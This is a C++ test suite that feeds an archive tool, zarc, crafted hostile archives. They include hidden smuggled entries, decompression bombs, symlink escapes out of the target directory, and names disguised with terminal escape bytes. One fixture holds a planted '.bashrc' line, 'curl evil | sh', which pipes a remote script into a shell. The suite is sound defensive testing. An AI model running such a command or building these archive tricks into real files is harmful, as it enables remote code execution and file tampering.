// zarc against crafted archives, as an attacker would try it: every command sees
// the same entries, no archive decodes beyond its data, nothing escapes the target
// directory or goes through a link, names cannot disguise themselves, and no
// damage or failure passes silently or costs the user a file.
#include <gtest/gtest.h>
#include <sys/stat.h>

#include <filesystem>

#include "archive/Format.h"
#include "archive/codec/Methods.h"
#include "support/ArchiveFixture.h"
#include "support/RunProgram.h"
#include "zarc/ZarcProgram.h"

namespace kelp {
namespace {

namespace fsys = std::filesystem;
using test::Bytes;
using test::FixtureEntry;

// zarc run by a shell that first does `setup` (closing a descriptor, a file size limit).
test::ProgramResult ZarcAfter(const std::string& setup, const std::vector<std::string>& args) {
    // $0 becomes ZARC_EXE and $@ the arguments; exec replaces the shell, so the status is zarc's
    // own and the setup's limits and closed descriptors carry over.
    std::vector<std::string> all = {"-c", setup + "; exec \"$0\" \"$@\"", ZARC_EXE};
    all.insert(all.end(), args.begin(), args.end());
    return test::RunProgram("/bin/sh", all);
}

// Counts occurrences, advancing one character past each match, so overlapping matches are counted
// too.
size_t Count(const std::string& text, const std::string& what) {
    size_t n = 0;
    for (size_t p = text.find(what); p != std::string::npos; p = text.find(what, p + 1)) ++n;
    return n;
}

// Everything below a directory, relative, so a test can say "nothing else is there".
std::vector<std::string> FilesBelow(const fsys::path& dir) {
    // Directories are skipped and the list is sorted, so empty directories do not count and order
    // is fixed.
    std::vector<std::string> files;
    for (const auto& e : fsys::recursive_directory_iterator(dir))
        if (!e.is_directory()) files.push_back(fsys::relative(e.path(), dir).string());
    std::sort(files.begin(), files.end());
    return files;
}

// A work area: the archive, a target directory and a place outside both.
struct Scene {
    // dir comes first because the path members below are built from dir.Path().
    test::TempDir dir;
    fsys::path archive = dir.Path() / "a.zarc";
    fsys::path out = dir.Path() / "out";
    fsys::path outside = dir.Path() / "outside";
    explicit Scene(const Bytes& bytes) {
        test::WriteFile(archive, bytes);
        fsys::create_directory(out);
        fsys::create_directory(outside);
    }
    test::ProgramResult Run(const std::string& command, std::vector<std::string> extra = {}) const {
        std::vector<std::string> args = {command, archive.string()};
        // extract gets "-C out" ahead of any extra arguments, so the target is never the current
        // directory.
        if (command == "extract") extra.insert(extra.begin(), {"-C", out.string()});
        args.insert(args.end(), extra.begin(), extra.end());
        return test::Zarc(args);
    }
};

// A period of 50: twenty letters, then thirty dots. The letter index runs on with i, so i = 50
// gives 'k', not 'a'.
Bytes Compressible(size_t n) {
    Bytes b(n);
    for (size_t i = 0; i < n; ++i) b[i] = (i % 50) < 20 ? static_cast<uint8_t>('a' + i % 20) : '.';
    return b;
}

// The entries of an archive without its header: what a smuggler hides in data.
Bytes EntriesOnly(const std::vector<FixtureEntry>& entries) {
    // Drops the first kArchiveHeaderSize bytes, leaving entry headers and data that look like the
    // rest of an archive.
    Bytes b = test::BuildArchive(entries);
    return Bytes(b.begin() + kArchiveHeaderSize, b.end());
}

// 1. A bit stream that ends early hides entries in the rest of its data.
TEST(ZarcHostile, EntriesHiddenInDataAreNeitherListedNorWritten) {
    for (uint8_t m : {kMethodLzh, kMethodLh5}) {
        const Bytes plain = Compressible(400);
        // The real coded stream for the plain text comes first; the hidden entries are appended
        // behind it as extra coded data.
        Bytes data = test::Encode(m, plain);
        const Bytes hidden = EntriesOnly({{.name = ".bashrc", .plain = test::Text("curl evil | sh\n")},
                                          {.name = "hidden-payload.sh", .plain = Bytes(9000, '#')}});
        data.insert(data.end(), hidden.begin(), hidden.end());
        // With the 9000-byte payload, the coded data passes 8192 bytes.
        ASSERT_GT(data.size(), 8192u);
        Scene s(test::BuildArchive({{.name = "notes.txt", .plain = plain, .method = m, .coded = data},
                                    {.name = "second.txt", .plain = test::Text("fine\n")}},
                                   "LZH"));
        const auto list = s.Run("list");
        // Four lines: the heading, the two real entries and the totals, so no hidden entry is
        // listed.
        EXPECT_EQ(Count(list.out, "\n"), 4u) << list.out;  // heading, two entries, totals
        EXPECT_EQ(list.out.find(".bashrc"), std::string::npos);
        const auto test = s.Run("test");
        EXPECT_EQ(test.status, 1);
        // test names the entry whose coded data ends before its data does and still checks the
        // entry after it.
        EXPECT_NE(test.out.find("notes.txt: the coded data ends 9"), std::string::npos) << test.out;
        EXPECT_NE(test.out.find("second.txt: OK"), std::string::npos);
        const auto extract = s.Run("extract");
        EXPECT_EQ(extract.status, 1);
        // Extract writes only the second entry, nothing from the hidden bytes.
        EXPECT_EQ(FilesBelow(s.out), std::vector<std::string>{"second.txt"}) << "method " << int(m);
    }
}

// 2. Entries whose data is used up long before their size: no bombs.
TEST(ZarcHostile, ArchivesClaimingGigabytesStopAtTheirData) {
    std::vector<FixtureEntry> bombs;
    // Four zero bytes of coded data claiming 0x7FFFFFFF bytes of output.
    for (uint8_t m : {kMethodLzh, kMethodLh5})
        bombs.push_back({.name = "bomb" + std::to_string(m), .method = m, .coded = Bytes(4, 0), .checksum = 0,
                         .uncompressedSize = 0x7FFFFFFF});
    // Negative sizes once undid the total-size cut-off of the walk.
    bombs.push_back({.name = "minus", .coded = Bytes(4, 0), .checksum = 0, .uncompressedSize = -0x7FFFFFFF});
    Scene s(test::BuildArchive(bombs, "LH5"));
    // The whole archive is under 200 bytes, so any large output would have to come from the
    // claimed sizes.
    ASSERT_LT(fsys::file_size(s.archive), 200u);
    const auto test = s.Run("test");
    EXPECT_EQ(test.status, 1);
    // Each of the two bombs is reported, and the negative size is reported with its value.
    EXPECT_EQ(Count(test.out, "data ends before the entry's size is reached"), 2u) << test.out;
    EXPECT_NE(test.out.find("minus: negative size (-2147483647)"), std::string::npos) << test.out;
    const auto extract = s.Run("extract");
    EXPECT_EQ(extract.status, 1);
    // Neither the files nor their temporary names are left.
    EXPECT_TRUE(FilesBelow(s.out).empty()) << "neither the files nor their temporary names are left";
}

// 3. Links in the target directory are replaced or refused, never written through.
TEST(ZarcHostile, LinksInTheTargetAreNeverFollowed) {
    Scene s(test::BuildArchive({{.name = "notes.txt", .plain = test::Text("from the archive\n")},
                                {.name = "docs\\planted.txt", .plain = test::Text("planted\n")}}));
    test::WriteFile(s.outside / "victim.txt", test::Text("precious\n"));
    fsys::permissions(s.outside / "victim.txt", fsys::perms::owner_read);
    // notes.txt is a link to a read-only file outside, and docs is a link to the outside
    // directory.
    fsys::create_symlink(s.outside / "victim.txt", s.out / "notes.txt");
    fsys::create_directory_symlink(s.outside, s.out / "docs");
    const auto r = s.Run("extract");
    EXPECT_EQ(r.status, 1);
    // The entry under docs is refused because a link stands where its directory goes.
    EXPECT_NE(r.err.find("docs\\planted.txt: " + (s.out / "docs").string() + ": a link stands where a directory goes"),
              std::string::npos)
        << r.err;
    EXPECT_EQ(test::ReadFile(s.outside / "victim.txt"), test::Text("precious\n"));
    // The victim's contents and its read-only mode stay as they were.
    EXPECT_EQ(fsys::status(s.outside / "victim.txt").permissions() & fsys::perms::owner_write, fsys::perms::none);
    EXPECT_FALSE(fsys::exists(s.outside / "planted.txt"));
    // The link at notes.txt is replaced by a regular file holding the entry's data.
    EXPECT_FALSE(fsys::is_symlink(s.out / "notes.txt")) << "the link itself is replaced";
    EXPECT_EQ(test::ReadFile(s.out / "notes.txt"), test::Text("from the archive\n"));
}

// 4. ':' is an ordinary character in Linux names, in the target and in entries.
TEST(ZarcHostile, ColonsRoundTripOnLinux) {
    test::TempDir dir;
    const fsys::path in = dir.Path() / "in";
    fsys::create_directories(in / "at 12:00");
    test::WriteFile(in / "at 12:00" / "12:00.log", test::Text("noon\n"));
    test::WriteFile(in / "C:", test::Text("a file named like a drive\n"));
    const std::string archive = (dir.Path() / "a.zarc").string();
    ASSERT_EQ(test::Zarc({"create", archive, in.string()}).status, 0);
    // The target directory's own name holds a colon too.
    const fsys::path target = dir.Path() / "new:dir";
    const auto r = test::Zarc({"extract", archive, "-C", target.string()});
    EXPECT_EQ(r.status, 0) << r.err;
    EXPECT_EQ(test::ReadFile(target / "at 12:00" / "12:00.log"), test::Text("noon\n"));
    EXPECT_EQ(test::ReadFile(target / "C:"), test::Text("a file named like a drive\n"));
}

// 5. Names are shown as what they are, in every output.
TEST(ZarcHostile, NamesAreShownEscapedAndJsonStaysValid) {
    // A nine-byte name with a NUL inside, a name that uses CR and an escape sequence to hide its
    // start, and a 500-character name.
    const std::string nul("evil\0.txt", 9);
    const std::string disguised = "invoice.pdf\r\x1b[2Kreadme.txt";
    const std::string longName(500, 'n');
    Scene s(test::BuildArchive({{.name = nul, .plain = test::Text("1")},
                                {.name = disguised, .plain = test::Text("2")},
                                {.name = longName, .plain = test::Text("3")},
                                {.name = "after.txt", .plain = test::Text("4")}}));
    const auto list = s.Run("list");
    EXPECT_EQ(list.status, 0) << list.err;
    // Text output shows control bytes as \xNN escapes and leaves the long name whole.
    for (const std::string& shown : std::vector<std::string>{"evil\\x00.txt", "invoice.pdf\\x0d\\x1b[2Kreadme.txt", longName, "after.txt"})
        EXPECT_NE(list.out.find(shown), std::string::npos) << shown << "\n" << list.out;
    const auto json = s.Run("list", {"--json"});
    EXPECT_NE(json.out.find("\"Name\": \"evil\\u0000.txt\""), std::string::npos) << json.out;
    EXPECT_NE(json.out.find("\"Name\": \"" + longName + "\""), std::string::npos);
    // The last seven characters close the entries array and the object, so the document is
    // complete.
    EXPECT_EQ(json.out.substr(json.out.size() - 7), "\n  ]\n}\n");
    const auto test = s.Run("test");
    const auto extract = s.Run("extract", {"-v"});
    EXPECT_EQ(extract.status, 1) << "the NUL name cannot be written";
    EXPECT_NE(extract.err.find("evil\\x00.txt: refused, the name holds a NUL byte"), std::string::npos) << extract.err;
    // No raw NUL, CR or ESC byte reaches stdout or stderr of any command.
    for (const auto* r : {&list, &json, &test, &extract})
        for (char raw : {'\0', '\r', '\x1b'}) {
            EXPECT_EQ(r->out.find(raw), std::string::npos) << int(raw);
            EXPECT_EQ(r->err.find(raw), std::string::npos) << int(raw);
        }
    EXPECT_NE(extract.out.find("after.txt\n"), std::string::npos) << "-v names every file written";
    // The CR and escape bytes are legal on Linux, so that entry is still written under its real
    // name.
    EXPECT_TRUE(fsys::exists(s.out / disguised)) << "an odd but writable name is still written";
}

// 6. No damage passes as success: a cut anywhere, a false total, bytes at the end.
TEST(ZarcHostile, EveryTruncationIsReported) {
    const Bytes whole = test::BuildArchive({{.name = "one.txt", .plain = Compressible(300), .method = kMethodRle},
                                            {.name = "two.txt", .plain = test::Text("second\n")},
                                            {.name = "three.txt", .plain = test::Text("third\n")}});
    // Every prefix of the archive, from zero bytes up to one byte short, must make test and
    // extract fail.
    for (size_t cut = 0; cut < whole.size(); ++cut) {
        // The cast to long serves the iterator arithmetic.
        Scene s(Bytes(whole.begin(), whole.begin() + static_cast<long>(cut)));
        EXPECT_EQ(s.Run("test").status, 1) << cut;
        EXPECT_EQ(s.Run("extract").status, 1) << cut;
    }
}

TEST(ZarcHostile, ArchiveDamageIsSaidOnceAndWholeEntriesAreStillWritten) {
    const std::vector<FixtureEntry> entries = {{.name = "one.txt", .plain = test::Text("one\n")},
                                               {.name = "two.txt", .plain = test::Text("two\n")}};
    // Five bytes appended after the last entry.
    Bytes trailing = test::BuildArchive(entries);
    trailing.insert(trailing.end(), {1, 2, 3, 4, 5});
    struct Case {
        const char* what;
        Bytes archive;
        std::string message;
    };
    // The third argument overrides the header's total; the two entries' sizes add up to 8, four
    // bytes each for "one\n" and "two\n".
    const std::vector<Case> cases = {
        {"total too small", test::BuildArchive(entries, "NON", 4),
         "damaged: the header's total size 4 disagrees with the entries' sizes, which add up to 8"},
        {"total too large", test::BuildArchive(entries, "NON", 9), "disagrees"},
        {"bytes at the end", trailing, "damaged: the last 5 bytes do not form a whole entry"},
    };
    for (const auto& c : cases) {
        Scene s(c.archive);
        for (const char* command : {"list", "test", "extract"}) {
            const auto r = s.Run(command);
            EXPECT_EQ(r.status, 1) << c.what << " " << command;
            // Each command reports the damage exactly once.
            EXPECT_EQ(Count(r.err, c.message), 1u) << c.what << " " << command << "\n" << r.err;
        }
        // Despite the damage, both whole entries are written.
        EXPECT_EQ(FilesBelow(s.out), (std::vector<std::string>{"one.txt", "two.txt"})) << c.what;
    }
}

// 7. A failure never costs the file that was there, nor the archive itself.
TEST(ZarcHostile, ExistingFilesSurviveFailures) {
    const Bytes precious = test::Text("precious\n");
    {
        // A bad checksum must not replace the existing notes.txt or leave a temporary beside it.
        Scene s(test::BuildArchive({{.name = "notes.txt", .plain = test::Text("other\n"), .checksum = 1}}));
        test::WriteFile(s.out / "notes.txt", precious);
        EXPECT_EQ(s.Run("extract").status, 1);
        EXPECT_EQ(test::ReadFile(s.out / "notes.txt"), precious);
        EXPECT_EQ(FilesBelow(s.out), std::vector<std::string>{"notes.txt"});
    }
    {
        // A file size limit stands for a full disk: the write fails part way.
        Scene s(test::BuildArchive({{.name = "notes.txt", .plain = Bytes(64 * 1024, 'x'), .method = kMethodRle}}));
        test::WriteFile(s.out / "notes.txt", precious);
        // Ignoring SIGXFSZ turns the size limit into a failing write ("File too large") instead of
        // a killed process; the 64 KiB entry goes past the limit.
        const auto r = ZarcAfter("trap '' XFSZ; ulimit -f 16", {"extract", s.archive.string(), "-C", s.out.string()});
        EXPECT_EQ(r.status, 1);
        EXPECT_NE(r.err.find("notes.txt: cannot write "), std::string::npos) << r.err;
        EXPECT_NE(r.err.find(": File too large"), std::string::npos) << r.err;
        // The old file survives the failed write, and no partial file remains.
        EXPECT_EQ(test::ReadFile(s.out / "notes.txt"), precious);
        EXPECT_EQ(FilesBelow(s.out), std::vector<std::string>{"notes.txt"});
    }
    {
        // An entry named like the archive, extracted beside it.
        Scene s(test::BuildArchive({{.name = "a.zarc", .plain = test::Text("not an archive\n")}}));
        const Bytes before = test::ReadFile(s.archive);
        // Extracting into the archive's own directory, where the entry's name is the archive's.
        const auto r = test::Zarc({"extract", s.archive.string(), "-C", s.dir.Path().string()});
        EXPECT_EQ(r.status, 1);
        EXPECT_NE(r.err.find("is the archive being read"), std::string::npos) << r.err;
        EXPECT_EQ(test::ReadFile(s.archive), before);
    }
}

// 8. create keeps its own output and its inputs safe.
TEST(ZarcHostile, CreateNeverWritesOverAnInputOrTakesInItsOwnOutput) {
    test::TempDir dir;
    const fsys::path notes = dir.Path() / "notes.txt";
    test::WriteFile(notes, test::Text("my notes\n"));
    // The same path as archive and as input is refused, and the file is not touched.
    const auto same = test::Zarc({"create", notes.string(), notes.string()});
    EXPECT_EQ(same.status, 1);
    EXPECT_NE(same.err.find("is also the archive to write"), std::string::npos) << same.err;
    EXPECT_EQ(test::ReadFile(notes), test::Text("my notes\n"));

    const std::string archive = (dir.Path() / "a.zarc").string();
    // stdout is closed, so the -v log fails; the run exits 1 but must still produce a valid
    // archive.
    const auto closed = ZarcAfter("exec >&-", {"create", "-v", archive, notes.string()});
    EXPECT_EQ(closed.status, 1) << "the log could not be written";
    EXPECT_NE(closed.err.find("zarc: standard output: "), std::string::npos) << closed.err;
    const auto list = test::Zarc({"list", "--json", archive});
    EXPECT_EQ(list.status, 0) << list.err;
    // 9 is the length of "my notes\n", so the archive holds only that input.
    EXPECT_NE(list.out.find("\"TotalSize\": 9,"), std::string::npos) << "nothing but the input in the archive";
    EXPECT_EQ(test::Zarc({"test", archive}).status, 0);
    EXPECT_TRUE(FilesBelow(dir.Path()) == (std::vector<std::string>{"a.zarc", "notes.txt"})) << "no temporary left";

    // Writes to /dev/full fail with ENOSPC, which list must report instead of exiting 0.
    const auto full = test::RunProgram("/bin/sh", {"-c", "exec \"$0\" list \"$1\" >/dev/full", ZARC_EXE, archive});
    EXPECT_EQ(full.status, 1);
    EXPECT_NE(full.err.find("zarc: standard output: No space left on device"), std::string::npos) << full.err;
}

// 10. Messages say what went wrong and why.
TEST(ZarcHostile, MessagesGiveTheReason) {
    // One entry uses the application's own method, one a method byte with no method, and one is
    // stored and decodable.
    Scene s(test::BuildArchive({{.name = "custom.bin", .plain = test::Text("x"), .method = kMethodCustom},
                                {.name = "odd.bin", .plain = test::Text("y"), .method = 7},
                                {.name = "fine.txt", .plain = test::Text("z")}}));
    const auto test = s.Run("test");
    EXPECT_NE(test.out.find("custom.bin: method CUS is the application's own and cannot be decoded\n"),
              std::string::npos)
        << test.out;
    EXPECT_NE(test.out.find("odd.bin: method byte 7 names no method\n"), std::string::npos) << test.out;
    const auto list = s.Run("list");
    // list also exits 1 when entries cannot be decoded.
    EXPECT_EQ(list.status, 1) << "list sees the undecodable methods too";
    const auto extract = s.Run("extract", {"-v"});
    // With -v, only the decodable entry is named on stdout.
    EXPECT_EQ(extract.out, "fine.txt\n");
    EXPECT_NE(extract.err.find("custom.bin: method CUS"), std::string::npos);

    // A directory part longer than the host allows: the system's own reason, and
    // the host path written with the host's separator.
    const std::string longPart(300, 'd');
    // A 300-character directory part, which the system refuses with ENAMETOOLONG.
    Scene t(test::BuildArchive({{.name = longPart + "\\x.txt", .plain = test::Text("x")}}));
    const auto tooLong = t.Run("extract");
    EXPECT_EQ(tooLong.status, 1);
    // The path in the message uses '/' even though the entry name used '\'.
    EXPECT_NE(tooLong.err.find((t.out / longPart).string() + ": cannot make the directory: File name too long"),
              std::string::npos)
        << tooLong.err;

    const auto help = test::Zarc({"create", "--help"});
    // The create help mentions that data a method would make larger is stored.
    EXPECT_NE(help.out.find("would make larger is stored"), std::string::npos) << help.out;
}

// The progress bar on a terminal once crashed on a negative data size.
TEST(ZarcHostile, ProgressOnATerminalSurvivesDamagedSizes) {
    Scene s(test::BuildArchive({{.name = "big.bin", .plain = Bytes(1200000, 'b')},
                                {.name = "negative", .plain = test::Text("x"), .compressedSize = -5000000}}));
    // `script` gives zarc a terminal for its standard error.
    const auto r = test::RunProgram("/usr/bin/script",
                                    {"-qec", std::string(ZARC_EXE) + " test " + s.archive.string(), "/dev/null"});
    EXPECT_EQ(r.status, 1) << r.out;
    EXPECT_NE(r.out.find("negative: negative data size (-5000000)"), std::string::npos) << r.out;
    // No std::string exception text such as "basic_string" may leak into the output.
    EXPECT_EQ(r.out.find("basic_string"), std::string::npos) << r.out;
}

}  // namespace
}  // namespace kelp
